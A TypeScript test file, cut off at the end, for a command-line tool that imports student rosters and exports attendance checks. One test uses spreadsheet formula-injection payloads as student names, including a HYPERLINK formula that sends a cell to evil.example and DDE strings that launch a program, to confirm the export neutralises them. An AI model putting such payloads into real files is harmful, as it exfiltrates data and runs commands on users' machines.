/*
 * Runs the campus command line against a data folder and then checks its exit code, its output and
 * what was stored. Most tests make a folder with one campus through withCampus, call a command
 * through campus, and read the result back through openDb; a few start a real process to cover
 * piped input and npm. Exit code 1 means that a command was understood but could not be done, and
 * code 2 that the command line itself was wrong. One test keeps a server running on the same
 * database while a command changes it.
 */
import assert from 'node:assert/strict';
import {
  cpSync,
  existsSync,
  lstatSync,
  readdirSync,
  readFileSync,
  statSync,
  symlinkSync,
  writeFileSync,
} from 'node:fs';
import { dirname, join } from 'node:path';
import { describe, it } from 'node:test';

import { parse } from 'csv-parse/sync';
import ExcelJS from 'exceljs';
import iconv from 'iconv-lite';
import sharp from 'sharp';

import { startServer } from '../src/app';
import { emblemPng, portraitPng } from '../src/images/drawn';
import { MAX_CAMPUS_NUMBER, MIN_CAMPUS_NUMBER } from '../src/stores/campuses';
import { REPO_ROOT } from '../src/settings';
import {
  CAMPUS_LOGIN,
  campus,
  folderInRepo,
  linesOf,
  openDb,
  spawnRun,
  withCampus,
} from './cli_helpers';
import { form, postForm, tempDir } from './helpers';

/**
 * The UTF-8 form of U+FEFF, put before encoded text to imitate files that begin with the mark.
 */
const BOM = Buffer.from([0xef, 0xbb, 0xbf]);

/** Exit code 1 and exactly one line on stderr, naming what went wrong. */
function assertOneLineFailure(run: { code: number; stderr: string }, message: RegExp, what = '') {
  // Code 2 would mean a command line that could not be read, which is a different failure. The
  // captured stderr goes into the message, since the code alone does not tell what happened.
  assert.equal(run.code, 1, `${what}: ${run.stderr}`);
  // A stack trace would add lines, so this count also shows that the error was turned into a
  // message.
  assert.equal(
    linesOf(run.stderr).length,
    1,
    `${what}: one line, got ${JSON.stringify(run.stderr)}`,
  );
  assert.match(run.stderr, /^campus: /, what);
  assert.match(run.stderr, message, what);
}

/**
 * Korea keeps UTC+9 all year, so the fixed offset fits whatever the date.
 */
const at = (seoulTime: string) => new Date(`${seoulTime}+09:00`);

describe('campus add-campus', () => {
  it('takes the password from the first line of piped stdin, as a started process', async (t) => {
    // The folder inside the temporary one does not exist yet, so the command has to create it,
    // with the access rights checked at the end.
    const dataDir = join(tempDir(t), 'data');
    // A separate process gets its password from a real pipe. Both spaces around the text belong to
    // the password, and the second line is there to show that reading stops at the first line
    // break.
    const run = await spawnRun(
      process.execPath,
      [
        '--import',
        'tsx',
        'server/src/cli/index.ts',
        'add-campus',
        '--id',
        'gangnam',
        '--name',
        '강남',
      ],
      {
        cwd: REPO_ROOT,
        env: { CAMPUS_DATA_DIR: dataDir },
        input: ' spaced pass 한글 \nsecond line is ignored\n',
      },
    );
    assert.equal(run.code, 0, run.stderr);
    // The program picks the number, so it has to be read from the output. If the text does not
    // match, Number(undefined) is NaN, and the range check on the next line fails and shows the
    // output.
    const number = Number(/^Added campus (\d+) \(login id "gangnam"\)\.\n$/.exec(run.stdout)?.[1]);
    assert.ok(number >= MIN_CAMPUS_NUMBER && number <= MAX_CAMPUS_NUMBER, run.stdout);

    const db = openDb(t, dataDir);
    // The password is compared with its outer spaces. The trimmed form must fail, or the spaces
    // would have been dropped on the way in.
    assert.equal((await db.verifyLogin('gangnam', ' spaced pass 한글 '))?.number, number);
    assert.equal(await db.verifyLogin('gangnam', 'spaced pass 한글'), null, 'the line is kept');
    // The mask drops the file type bits that stat reports along with the permissions.
    const mode = (path: string) => statSync(path).mode & 0o777;
    // Only the owner can read or write the database, and only the owner can open the data and logo
    // folders.
    assert.deepEqual(
      [join(dataDir, 'campus.db'), dataDir, join(dataDir, 'logos')].map(mode),
      [0o600, 0o700, 0o700],
    );
  });

  it('creates nothing, not even a logo file, when any part fails', async (t) => {
    // The folder already holds the campus "gangnam", so its number is the one that must be left at
    // the end and its login id is the one that is taken.
    const { dataDir, number } = withCampus(t);
    const logo = join(dataDir, 'logo.png');
    const notImage = join(dataDir, 'text.png');
    writeFileSync(logo, await emblemPng('new'));
    writeFileSync(notImage, 'plain text with a .png name');
    const add = ['add-campus', '--id', 'seocho', '--name', '서초'];
    // Each row has one fault. Three of them come with a good logo, so a logo stored before the
    // time zone or the password was checked would be left behind and show up in the last
    // assertion.
    const cases: [string, string[], string, RegExp][] = [
      [
        'missing logo file',
        ['--logo', join(dataDir, 'missing.png')],
        'long-enough\n',
        /cannot read the picture .*missing\.png: no such file/,
      ],
      ['logo that is no picture', ['--logo', notImage], 'long-enough\n', /PNG, JPEG, GIF or WebP/],
      [
        'unknown time zone, with a good logo',
        ['--logo', logo, '--time-zone', 'Mars/Olympus'],
        'long-enough\n',
        /"Mars\/Olympus" is not an IANA time zone/,
      ],
      ['short password', ['--logo', logo], 'short\n', /password must be 8–256 characters/],
      ['no password', ['--logo', logo], '', /no password on standard input/],
    ];
    for (const [what, flags, input, message] of cases) {
      assertOneLineFailure(await campus(dataDir, [...add, ...flags], { input }), message, what);
    }
    // Apart from the login id everything here is acceptable, so the clash is the reason for the
    // refusal.
    const taken = await campus(dataDir, ['add-campus', '--id', 'gangnam', '--name', 'X'], {
      input: 'long-enough\n',
    });
    assertOneLineFailure(taken, /login id "gangnam" is already taken/, 'taken id');

    const db = openDb(t, dataDir);
    assert.deepEqual(
      db.listCampuses().map((c) => c.number),
      [number],
    );
    // Looking at the campuses alone would miss a picture written to disk for a campus that was
    // then refused.
    assert.deepEqual(readdirSync(join(dataDir, 'logos')), []);
  });

  it('keeps the time zone and logo it was given', async (t) => {
    const { dataDir } = withCampus(t);
    writeFileSync(join(dataDir, 'logo.png'), await emblemPng('seocho'));
    const run = await campus(
      dataDir,
      ['add-campus', '--id', 'nyc', '--name', 'New York', '--time-zone', 'America/New_York'],
      { input: 'long-enough\n', env: { INIT_CWD: dataDir } },
    );
    assert.equal(run.code, 0, run.stderr);
    // The logo is given as a bare file name, which is found because INIT_CWD points at the folder
    // that holds it.
    const added = await campus(
      dataDir,
      ['add-campus', '--id', 'seocho', '--name', '서초', '--logo', 'logo.png'],
      { input: 'long-enough\n', env: { INIT_CWD: dataDir } },
    );
    assert.equal(added.code, 0, added.stderr);
    const db = openDb(t, dataDir);
    const byId = new Map(db.listCampuses().map((c) => [c.loginId, c]));
    assert.equal(byId.get('nyc')?.timeZone, 'America/New_York');
    // If no logo was stored, the empty name makes the path below the logos folder itself, and
    // reading a folder as a file throws.
    const logoFile = byId.get('seocho')?.logoFile ?? '';
    // The stored bytes equal a freshly drawn emblem, so the picture is kept as it was and drawing
    // it twice with the same seed gives the same file.
    assert.deepEqual(readFileSync(join(dataDir, 'logos', logoFile)), await emblemPng('seocho'));
  });

  it('never takes a password from the command line', async (t) => {
    const { dataDir, number } = withCampus(t);
    // The password is tried as a flag with a separate value, as a flag with an equals sign, and as
    // a bare argument.
    const cases = [
      ['add-campus', '--id', 'a', '--name', 'A', '--password', 'long-enough'],
      ['add-campus', '--id', 'a', '--name', 'A', '--password=long-enough'],
      ['reset-password', '--campus', String(number), '--password', 'long-enough'],
      ['reset-password', '--campus', String(number), 'long-enough'],
    ];
    for (const args of cases) {
      // A good password waits on standard input, so a missing one cannot be the cause of the
      // failure.
      const run = await campus(dataDir, args, { input: 'other-password\n' });
      assert.equal(run.code, 2, args.join(' '));
      assert.match(run.stderr, /^campus: .*(password|argument)/, args.join(' '));
    }
    const db = openDb(t, dataDir);
    assert.equal(db.listCampuses().length, 1);
    // The old password still works, so neither reset went through.
    assert.notEqual(await db.verifyLogin(CAMPUS_LOGIN.loginId, CAMPUS_LOGIN.password), null);
  });
});

describe('campus import-students', () => {
  // The syllable 똠 exists in CP949 but not in plain EUC-KR (KS X 1001), so a reader with the
  // narrower table would garble the name. The memo holds a comma inside quotes, which must not
  // split the field.
  const roster = (number: string) =>
    `번호,이름,메모\r\n${number},똠방 이서연,"수요일 조기 하원, 엄마"\r\n`;
  // Each row holds a label, the way to encode the roster, extra flags, and the encoding name the
  // command must report. The EUC-KR row uses CP949 bytes on purpose: that label has to be read as
  // CP949, its superset.
  const cases: [string, (text: string) => Buffer, string[], string][] = [
    ['UTF-8 with a byte-order mark', (s) => Buffer.concat([BOM, Buffer.from(s)]), [], 'utf-8'],
    ['UTF-8 without one', (s) => Buffer.from(s), [], 'utf-8'],
    ['CP949 as Excel on Korean Windows saves it', (s) => iconv.encode(s, 'cp949'), [], 'cp949'],
    ['CP949 named', (s) => iconv.encode(s, 'cp949'), ['--encoding', 'cp949'], 'cp949'],
    ['EUC-KR named', (s) => iconv.encode(s, 'cp949'), ['--encoding', 'EUC-KR'], 'cp949'],
    ['UTF-8 named', (s) => Buffer.from(s), ['--encoding', 'utf8'], 'utf-8'],
  ];

  it('reads the first sheet of an Excel workbook, with the status and expected-time columns', async (t) => {
    const { dataDir, number } = withCampus(t);
    const book = new ExcelJS.Workbook();
    const sheet = book.addWorksheet('명단');
    // Status, a weekday and a vehicle column join the usual ones. The cells are strings, which
    // keeps the leading zeros of 0042.
    sheet.addRow(['번호', '이름', '상태', '월', '차량']);
    sheet.addRow(['0042', '이서연', '휴원', '14:30', '1호차']);
    const file = join(dataDir, 'roster.xlsx');
    writeFileSync(file, Buffer.from(await book.xlsx.writeBuffer()));
    const run = await campus(dataDir, [
      'import-students',
      '--campus',
      String(number),
      '--csv',
      file,
    ]);
    assert.equal(run.code, 0, run.stderr);
    assert.match(run.stdout, /Imported 1 students/);
    // A column that is not known does not stop the import; it is named in the output so that the
    // user learns it was left out.
    assert.match(run.stdout, /Columns not read: 차량\./);
    const db = openDb(t, dataDir);
    const student = db.students.get(db.campuses.require(number).id, '0042');
    // The Korean status 휴원 is stored as "paused", and the Monday column becomes weekday 1 with its
    // time.
    assert.equal(student?.status, 'paused');
    assert.deepEqual(db.notify.expectedTimes(student?.id ?? 0), [{ weekday: 1, time: '14:30' }]);
  });

  it('reads UTF-8 with or without a byte-order mark and CP949, found or named', async (t) => {
    const { dataDir, number } = withCampus(t);
    const db = () => openDb(t, dataDir);
    // All six files go into the same campus. The index gives each its own student number, 00 to
    // 05, so no import overwrites an earlier one.
    for (const [i, [what, encode, flags, encoding]] of cases.entries()) {
      const file = join(dataDir, `roster-${i}.csv`);
      writeFileSync(file, encode(roster(`0${i}`)));
      const run = await campus(dataDir, [
        'import-students',
        '--campus',
        String(number),
        '--csv',
        file,
        ...flags,
      ]);
      assert.equal(run.code, 0, `${what}: ${run.stderr}`);
      // The whole line is compared, so the count, the campus and the encoding that was found or
      // named must all be right.
      assert.equal(run.stdout, `Imported 1 students into campus ${number} (${encoding}).\n`, what);
    }
    assert.deepEqual(
      db()
        .listStudents(number)
        .map((s) => [s.number, s.name, s.memo]),
      cases.map((_c, i) => [`0${i}`, '똠방 이서연', '수요일 조기 하원, 엄마']),
    );
  });

  it('sets the guardians a file names, through the same import as the console', async (t) => {
    const { dataDir, number } = withCampus(t);
    const file = join(dataDir, 'with-guardians.csv');
    // The header has a phone column for guardian 1 and an email column for guardian 2, so the
    // fields without a column come back as null. The second student has four empty guardian cells.
    writeFileSync(
      file,
      '번호,이름,보호자1_이름,보호자1_전화번호,보호자2_이름,보호자2_이메일\n' +
        '0042,이서연,이엄마,010-1234-5678,이아빠,dad@example.com\n' +
        '7,박지호,,,,\n',
    );
    const run = await campus(dataDir, [
      'import-students',
      '--campus',
      String(number),
      '--csv',
      file,
    ]);
    assert.equal(run.code, 0, run.stderr);
    const db = openDb(t, dataDir);
    const guardiansOf = (n: string) =>
      db.guardians
        .list(db.getStudent(number, n)?.id ?? 0)
        .map((g) => [g.position, g.name, g.phone, g.email]);
    assert.deepEqual(guardiansOf('0042'), [
      [1, '이엄마', '010-1234-5678', null],
      [2, '이아빠', null, 'dad@example.com'],
    ]);
    // Empty cells make no guardian, rather than one with blank fields.
    assert.deepEqual(guardiansOf('7'), []);
  });

  const badRows = [
    'number,name,memo',
    '1,Kim,"two',
    'lines"',
    '12a,Lee,',
    '',
    '3,,memo',
    '1,Park',
    '4,Choi,a,b',
    '5,Yoon,',
  ];
  const report = (file: string) =>
    `campus: ${file} has 4 bad rows; nothing was imported:\n` +
    '  line 4: student number must be 1–20 digits, got "12a"\n' +
    '  line 6: student name must be 1–100 characters on one line\n' +
    '  line 7: number 1 is already on line 2\n' +
    '  line 8: expected at most 3 fields, found 4\n';

  it('reports every bad row at once with its line in the file, and imports none', async (t) => {
    const { dataDir, number } = withCampus(t);
    // Every variant must give the same report, so line numbers may not depend on the kind of line
    // break or on the encoding.
    const files: [string, string][] = [
      ['lf.csv', badRows.join('\n')],
      ['crlf.csv', badRows.join('\r\n')],
      // Excel: CRLF between rows, a bare LF inside a cell.
      ['excel.csv', badRows.join('\r\n').replace('two\r\nlines', 'two\nlines')],
      ['cp949.csv', badRows.join('\r\n').replace('Park', '박지호')],
    ];
    for (const [name, text] of files) {
      // The Korean name makes the CP949 bytes invalid as UTF-8, so the encoding has to be
      // recognised without a flag. It stands in the duplicate row, whose message does not repeat
      // the name, and so the report stays the same.
      const bytes = name === 'cp949.csv' ? iconv.encode(text, 'cp949') : Buffer.from(text);
      writeFileSync(join(dataDir, name), bytes);
      // The file is passed by its bare name, and the report shows it just as it was typed, not as
      // a full path.
      const run = await campus(
        dataDir,
        ['import-students', '--campus', String(number), '--csv', name],
        { env: { INIT_CWD: dataDir } },
      );
      assert.equal(run.code, 1, name);
      assert.equal(run.stderr, report(name), name);
    }
    // Checked once after all four files, whose good rows would have shown up here.
    assert.deepEqual(openDb(t, dataDir).listStudents(number), []);
  });

  it('refuses a file that is no roster, importing nothing', async (t) => {
    const { dataDir, number } = withCampus(t);
    const cases: [string, string, RegExp][] = [
      ['unclosed.csv', 'number,name\n1,Kim\n2,"Lee\n', /line 3: the file is not valid CSV/],
      [
        'header.csv',
        'id,name\n1,Kim\n',
        /line 1: the header must name the columns number and name/,
      ],
      ['empty.csv', '', /line 1: the file is empty/],
    ];
    for (const [name, text, message] of cases) {
      writeFileSync(join(dataDir, name), text);
      const run = await campus(dataDir, [
        'import-students',
        '--campus',
        String(number),
        '--csv',
        join(dataDir, name),
      ]);
      assert.equal(run.code, 1, name);
      assert.match(run.stderr, /nothing was imported/, name);
      assert.match(run.stderr, message, name);
    }
    // This file is good, so in the encoding case below the flag is the one thing wrong.
    writeFileSync(join(dataDir, 'good.csv'), 'number,name\n1,Kim\n');
    const failures: [string[], RegExp][] = [
      [['--csv', join(dataDir, 'missing.csv')], /cannot read .*missing\.csv: no such file/],
      [['--csv', join(dataDir, 'good.csv'), '--encoding', 'latin-1'], /unknown encoding "latin-1"/],
    ];
    for (const [flags, message] of failures) {
      const run = await campus(dataDir, ['import-students', '--campus', String(number), ...flags]);
      assertOneLineFailure(run, message, flags.join(' '));
    }
    assert.deepEqual(openDb(t, dataDir).listStudents(number), []);
  });

  it('accepts rows that leave off the empty memo, and updates students already on file', async (t) => {
    const { dataDir, number } = withCampus(t);
    const file = join(dataDir, 'students.csv');
    const importFile = async (text: string) => {
      writeFileSync(file, text);
      const run = await campus(dataDir, [
        'import-students',
        '--campus',
        String(number),
        '--csv',
        file,
      ]);
      assert.equal(run.code, 0, run.stderr);
    };
    await importFile('number,name,memo\n01,Kim,old\n02,Lee\n03,Park,메모\n');
    // The second file swaps the columns and has no memo column at all. Columns are found by their
    // header, not by position.
    await importFile('name,number\nKim Minjun,01\nChoi,04\n');
    // For a student in the file, the memo is set even when the file has none: 01 loses "old" and
    // ends with null. Students the file does not name are left alone, so 02 and 03 stay and 03
    // keeps its memo.
    assert.deepEqual(
      openDb(t, dataDir)
        .listStudents(number)
        .map((s) => [s.number, s.name, s.memo]),
      [
        ['01', 'Kim Minjun', null],
        ['02', 'Lee', null],
        ['03', 'Park', '메모'],
        ['04', 'Choi', null],
      ],
    );
  });

  it('round-trips quoted fields and leading zeros from CSV to the listing and the export', async (t) => {
    const { dataDir, number } = withCampus(t);
    const csvFile = join(dataDir, 'students.csv');
    // Spreadsheet-style: BOM, CRLF, quoted commas, doubled quotes, a line break inside a memo.
    writeFileSync(
      csvFile,
      '\uFEFFnumber,name,memo\r\n' +
        '007,"Kim, Minjun",\r\n' +
        '7,"Lee ""Sunny"" Seoyeon","pick-up at 5\nby mother"\r\n' +
        '"0042",박지호,\r\n',
    );
    // The numbers 007 and 7 differ only in their zeros and must stay two students. Reading them as
    // integers would merge them.
    const imported = await campus(dataDir, [
      'import-students',
      '--campus',
      String(number),
      '--csv',
      csvFile,
    ]);
    assert.equal(imported.code, 0, imported.stderr);

    const db = openDb(t, dataDir);
    const campusRow = db.campuses.require(number);
    await db.recordCheck(campusRow, '007', 1, at('2026-03-02T08:55:01'));
    await db.recordCheck(campusRow, '7', 1, at('2026-03-02T09:00:00'));
    await db.recordCheck(campusRow, '007', 2, at('2026-03-02T17:30:00'));
    await db.recordCheck(campusRow, '0042', 1, at('2026-03-02T23:59:59')); // the last second of the day
    await db.recordCheck(campusRow, '0042', 2, at('2026-03-03T00:00:00')); // the next day

    const listed = await campus(dataDir, ['students', '--campus', String(number)]);
    // Rows follow the number as text, so 0042 comes before 007, and 7 is last. The line break in
    // the memo is printed as a space, which keeps each student on one line of the tab-separated
    // list.
    assert.equal(
      listed.stdout,
      'number\tname\tphoto\tmemo\tstatus\tschool\tgrade\toffice_note\n' +
        '0042\t박지호\tno\t\tactive\t\t\t\n' +
        '007\tKim, Minjun\tno\t\tactive\t\t\t\n' +
        '7\tLee "Sunny" Seoyeon\tno\tpick-up at 5 by mother\tactive\t\t\t\n',
    );
    const checks = await campus(dataDir, [
      'checks',
      '--campus',
      String(number),
      '--day',
      '2026-03-02',
    ]);
    // Five checks were recorded, but the one at midnight belongs to 3 March, so four are listed.
    // Mode 1 is printed as 등원 and mode 2 as 하원.
    assert.deepEqual(linesOf(checks.stdout), [
      `2026-03-02 (Asia/Seoul): 4 checks in campus ${number}`,
      '08:55:01  등원  007  Kim, Minjun',
      '09:00:00  등원  7  Lee "Sunny" Seoyeon',
      '17:30:00  하원  007  Kim, Minjun',
      '23:59:59  등원  0042  박지호',
    ]);
    const exported = await campus(dataDir, [
      'export-checks',
      '--campus',
      String(number),
      '--day',
      '2026-03-02',
    ]);
    // The file is parsed rather than compared as text, so the quoting of names with commas and
    // quotes is checked too. Times carry milliseconds and the campus's offset.
    assert.deepEqual(parse(exported.stdout, { bom: true }), [
      ['number', 'name', 'mode', 'event', 'checked_at'],
      ['007', 'Kim, Minjun', '1', '등원', '2026-03-02T08:55:01.000+09:00'],
      ['7', 'Lee "Sunny" Seoyeon', '1', '등원', '2026-03-02T09:00:00.000+09:00'],
      ['007', 'Kim, Minjun', '2', '하원', '2026-03-02T17:30:00.000+09:00'],
      ['0042', '박지호', '1', '등원', '2026-03-02T23:59:59.000+09:00'],
    ]);
  });
});

describe('relative paths', () => {
  it('are taken from the folder the command was typed in (INIT_CWD), not the package folder', async (t) => {
    const { dataDir, number } = withCampus(t);
    // The parent of the data folder stands in for the folder the user is in, which makes "data" a
    // valid relative path to it.
    const typedIn = dirname(dataDir);
    writeFileSync(join(typedIn, 'roster.csv'), 'number,name\n0042,이서연\n');
    writeFileSync(join(typedIn, 'photo.png'), await portraitPng('이서연'));
    writeFileSync(join(typedIn, 'logo.png'), await emblemPng('gangnam'));
    const env = { INIT_CWD: typedIn, CAMPUS_DATA_DIR: 'data' };
    const n = String(number);
    // The order matters: the import creates student 0042, to whom the second command gives a
    // photo.
    const commands = [
      ['import-students', '--campus', n, '--csv', 'roster.csv'],
      ['set-photo', '--campus', n, '--number', '0042', '--photo', 'photo.png'],
      ['set-logo', '--campus', n, '--logo', './logo.png'],
      ['export-checks', '--campus', n, '--day', '2026-03-02', '--out', 'checks.csv'],
    ];
    for (const args of commands) {
      // The data folder comes from the environment here, so the commands find the campus only if
      // CAMPUS_DATA_DIR is also resolved against INIT_CWD.
      const run = await campus('unused', args, { env });
      assert.equal(run.code, 0, `${args[0]}: ${run.stderr}`);
    }
    assert.ok(statSync(join(typedIn, 'checks.csv')).isFile());
    const db = openDb(t, dataDir);
    const student = db.getStudent(number, '0042');
    const stored = await sharp(join(dataDir, 'photos', student?.photoFile ?? '')).metadata();
    // Unlike a logo, a photo is converted: the PNG that was given is stored as a 512 by 512 JPEG.
    assert.deepEqual([stored.format, stored.width, stored.height], ['jpeg', 512, 512]);
    assert.notEqual(db.getCampus(number)?.logoFile, null);
  });

  it('work through npm run campus from a folder inside the repository', async (t) => {
    // The folder lies inside the repository because npm looks for package.json upwards from where
    // it is started.
    const typedIn = folderInRepo(t);
    const { dataDir, number } = withCampus(t);
    // The campus is copied next to the roster so that "--data data" can be given as a relative
    // path too.
    cpSync(dataDir, join(typedIn, 'data'), { recursive: true });
    writeFileSync(join(typedIn, 'roster.csv'), 'number,name\n0042,이서연\n');
    // npm runs the script in the package folder and passes the starting folder on in INIT_CWD. The
    // "--" hands the flags after it to the command instead of npm, and --silent keeps npm's own
    // lines out of the output.
    const run = await spawnRun(
      'npm',
      [
        'run',
        '--silent',
        'campus',
        '--',
        'import-students',
        '--campus',
        String(number),
        '--csv',
        'roster.csv',
        '--data',
        'data',
      ],
      { cwd: typedIn },
    );
    assert.equal(run.code, 0, run.stderr);
    assert.match(run.stdout, new RegExp(`Imported 1 students into campus ${number}`));
    // Read from the copied folder, so an import into any other data folder would fail here.
    assert.deepEqual(
      openDb(t, join(typedIn, 'data'))
        .listStudents(number)
        .map((s) => s.name),
      ['이서연'],
    );
  });
});

describe('campus export-checks', () => {
  it('writes an owner-only file and overwrites one only with --force', async (t) => {
    const { dataDir, number } = withCampus(t);
    const db = openDb(t, dataDir);
    db.addStudent({ campusSeq: number, number: '1', name: 'Kim' });
    await db.recordCheck(db.campuses.require(number), '1', 1, at('2026-03-02T09:00:00'));
    const out = join(dataDir, 'checks.csv');
    const exportTo = (...flags: string[]) =>
      campus(dataDir, [
        'export-checks',
        '--campus',
        String(number),
        '--day',
        '2026-03-02',
        '--out',
        out,
        ...flags,
      ]);

    const first = await exportTo();
    assert.equal(first.code, 0, first.stderr);
    assert.equal(first.stdout, `Wrote 1 checks of 2026-03-02 to ${out}.\n`);
    // Student names are in the file, so it gets the same owner-only rights as the database.
    assert.equal(statSync(out).mode & 0o777, 0o600);
    // The content is replaced by a marker, so a refused export that had already opened and emptied
    // the file would be noticed.
    writeFileSync(out, 'kept');
    assertOneLineFailure(await exportTo(), /checks\.csv exists already; add --force/, 'no --force');
    assert.equal(readFileSync(out, 'utf8'), 'kept');
    const forced = await exportTo('--force');
    assert.equal(forced.code, 0, forced.stderr);
    // The forced export starts with a byte-order mark and uses CRLF, and the marker text is gone.
    assert.match(readFileSync(out, 'utf8'), /^\uFEFFnumber,name,mode,event,checked_at\r\n1,Kim,1,/);
  });

  it('never writes through a symbolic link, not even with --force', async (t) => {
    const { dataDir, number } = withCampus(t);
    const target = join(dataDir, 'precious.txt');
    writeFileSync(target, 'kept');
    const link = join(dataDir, 'checks.csv');
    const dangling = join(dataDir, 'dangling.csv');
    // One link leads to an existing file, the other to a path that does not exist. The second
    // matters because a check that follows links would report that nothing is there.
    symlinkSync(target, link);
    symlinkSync(join(dataDir, 'nowhere.csv'), dangling);
    // Without --force a link counts as something that already exists, even when it leads nowhere.
    // With --force the message is about the link instead.
    const cases: [string, string[], RegExp][] = [
      [link, ['--force'], /checks\.csv is a symbolic link; name the file itself/],
      [link, [], /checks\.csv exists already; add --force/],
      [dangling, ['--force'], /dangling\.csv is a symbolic link; name the file itself/],
      [dangling, [], /dangling\.csv exists already; add --force/],
    ];
    for (const [out, flags, message] of cases) {
      const run = await campus(dataDir, [
        'export-checks',
        '--campus',
        String(number),
        '--day',
        '2026-03-02',
        '--out',
        out,
        ...flags,
      ]);
      assertOneLineFailure(run, message, `${out} ${flags.join(' ')}`);
    }
    // Three things must hold after the refusals: the target is unchanged, the missing target was
    // not created through the dangling link, and both links are still links, not files put in
    // their place.
    assert.equal(readFileSync(target, 'utf8'), 'kept');
    assert.equal(existsSync(join(dataDir, 'nowhere.csv')), false);
    assert.ok(lstatSync(link).isSymbolicLink() && lstatSync(dangling).isSymbolicLink());
  });

  it('writes names a spreadsheet would run as formulas as plain text', async (t) => {
    const { dataDir, number } = withCampus(t);
    const db = openDb(t, dataDir);
    // The first four names begin with =, +, @ or -, which make a spreadsheet read a cell as a
    // formula. The last has an equals sign further in, where it does no harm.
    const names = [
      '=HYPERLINK("http://evil.example/?"&A1,"클릭")',
      "+cmd|' /C calc'!A0",
      "@SUM(1+1)*cmd|' /C calc'!A0",
      '-2+3',
      '김=민준',
    ];
    const campusRow = db.campuses.require(number);
    // Each check is one minute after the one before, so the export, which runs by time, keeps the
    // order of the list. The single-digit index is what keeps the time string valid.
    for (const [i, name] of names.entries()) {
      db.addStudent({ campusSeq: number, number: String(i), name });
      await db.recordCheck(campusRow, String(i), 1, at(`2026-03-02T09:0${i}:00`));
    }
    const run = await campus(dataDir, [
      'export-checks',
      '--campus',
      String(number),
      '--day',
      '2026-03-02',
    ]);
    const rows = parse(run.stdout, { bom: true }) as string[][];
    // An apostrophe is put before the four names and the last one is left as it is. Only the
    // exported text changes; the parsed cell shows the apostrophe as part of the value.
    assert.deepEqual(
      rows.slice(1).map((r) => r[1]),
      [
        '\'=HYPERLINK("http://evil.example/?"&A1,"클릭")',
        "'+cmd|' /C calc'!A0",
        "'@SUM(1+1)*cmd|' /C calc'!A0",
        "'-2+3",
        '김=민준',
      ],
    );
  });
});

describe('campus checks and export-checks without --day', () => {
  it("take today in the campus's time zone where that is not UTC's day", async (t) => {
    // Each row holds a zone, the pretended current time, the day this gives there and the checks
    // expected on that day. New York is at UTC−5 in early March, so 03:30 UTC on the 3rd is 22:30
    // on the 2nd.
    const cases: [string, string, string, string[]][] = [
      // 00:30 in Seoul is still the evening before in UTC.
      ['Asia/Seoul', '2026-03-02T15:30:00Z', '2026-03-03', ['00:10:00  등원  1  Kim']],
      // 22:30 in New York is already the next day in UTC.
      [
        'America/New_York',
        '2026-03-03T03:30:00Z',
        '2026-03-02',
        ['07:00:00  하원  1  Kim', '09:50:00  하원  1  Kim', '10:10:00  등원  1  Kim'],
      ],
    ];
    const { dataDir, number } = withCampus(t);
    const db = openDb(t, dataDir);
    db.addStudent({ campusSeq: number, number: '1', name: 'Kim' });
    // The row is read anew for each use, because the time zone stored in it is changed during the
    // test.
    const campusRow = () => db.campuses.require(number);
    db.campuses.setTimeZone(number, 'Asia/Seoul');
    // In Seoul this is 00:10 on 3 March, while the next two fall at 23:50 and 21:00 on the 2nd, so
    // one check is left for the 3rd. In New York all three lie on the 2nd, at 10:10, 09:50 and
    // 07:00. They are recorded latest first to show that the listing sorts by time.
    await db.recordCheck(campusRow(), '1', 1, new Date('2026-03-02T15:10:00Z'));
    await db.recordCheck(campusRow(), '1', 2, new Date('2026-03-02T14:50:00Z'));
    await db.recordCheck(campusRow(), '1', 2, new Date('2026-03-02T12:00:00Z'));
    for (const [zone, now, day, lines] of cases) {
      // The checks stay as they are and only the zone changes, so the day of a check is worked out
      // from the campus's current zone when it is read.
      db.campuses.setTimeZone(number, zone);
      const listed = await campus(dataDir, ['checks', '--campus', String(number)], {
        now: new Date(now),
      });
      assert.deepEqual(linesOf(listed.stdout), [
        `${day} (${zone}): ${lines.length} checks in campus ${number}`,
        ...lines,
      ]);
      // A slash in the zone name would be taken as a folder in the path, so it is replaced.
      const out = join(dataDir, `${zone.replace('/', '-')}.csv`);
      const exported = await campus(
        dataDir,
        ['export-checks', '--campus', String(number), '--out', out],
        { now: new Date(now) },
      );
      assert.equal(exported.stdout, `Wrote ${lines.length} checks of ${day} to ${out}.\n`);
    }
  });
});

describe('campus students and campuses', () => {
  it('list with a header row, also when there is nothing to list', async (t) => {
    const { dataDir, number } = withCampus(t);
    const students = await campus(dataDir, ['students', '--campus', String(number)]);
    assert.equal(
      students.stdout,
      'number\tname\tphoto\tmemo\tstatus\tschool\tgrade\toffice_note\n',
    );
    const db = openDb(t, dataDir);
    db.addStudent({ campusSeq: number, number: '0042', name: '이서연', memo: '수요일\n조기 하원' });
    db.addStudent({
      campusSeq: number,
      number: '7',
      name: '박지호',
      photo: await portraitPng('p'),
    });
    // The status is given in Korean and stored as "paused", just as in a roster. The line break in
    // the office note is printed as a space, as in the memo.
    const added = await campus(dataDir, [
      ...['add-student', '--campus', String(number), '--number', '8', '--name', '최하늘'],
      ...['--memo', '안경', '--office-note', '상담\n예정', '--status', '휴원'],
      ...['--school', '서울초', '--grade', '3'],
    ]);
    assert.equal(added.code, 0, added.stderr);
    // An unknown status is refused with the list of valid ones, and student 9 is missing from the
    // listing below.
    const refused = await campus(dataDir, [
      ...['add-student', '--campus', String(number), '--number', '9', '--name', '정하나'],
      ...['--status', 'gone'],
    ]);
    assert.match(refused.stderr, /--status takes active, paused or left/);
    const listed = await campus(dataDir, ['students', '--campus', String(number)]);
    assert.deepEqual(linesOf(listed.stdout), [
      'number\tname\tphoto\tmemo\tstatus\tschool\tgrade\toffice_note',
      '0042\t이서연\tno\t수요일 조기 하원\tactive\t\t\t',
      '7\t박지호\tyes\t\tactive\t\t\t',
      '8\t최하늘\tno\t안경\tpaused\t서울초\t3\t상담 예정',
    ]);
    const campuses = await campus(dataDir, ['campuses']);
    // A campus without a network list shows "any", and one without its own time zone shows
    // Asia/Seoul.
    assert.deepEqual(linesOf(campuses.stdout), [
      'number\tlogin id\tname\ttime zone\tkiosk networks',
      `${number}\tgangnam\t강남 캠퍼스\tAsia/Seoul\tany`,
    ]);
    // The data folder does not exist yet. With no campus to list, a hint on what to do next is
    // printed in place of the header.
    const empty = await campus(join(tempDir(t), 'empty'), ['campuses']);
    assert.equal(empty.stdout, 'No campuses yet: add one with add-campus.\n');
  });

  it('never print control characters or direction overrides from the database raw', async (t) => {
    const { dataDir, number } = withCampus(t);
    const db = openDb(t, dataDir);
    // U+2066 and, in the student's name, U+202E change the direction in which the text after them
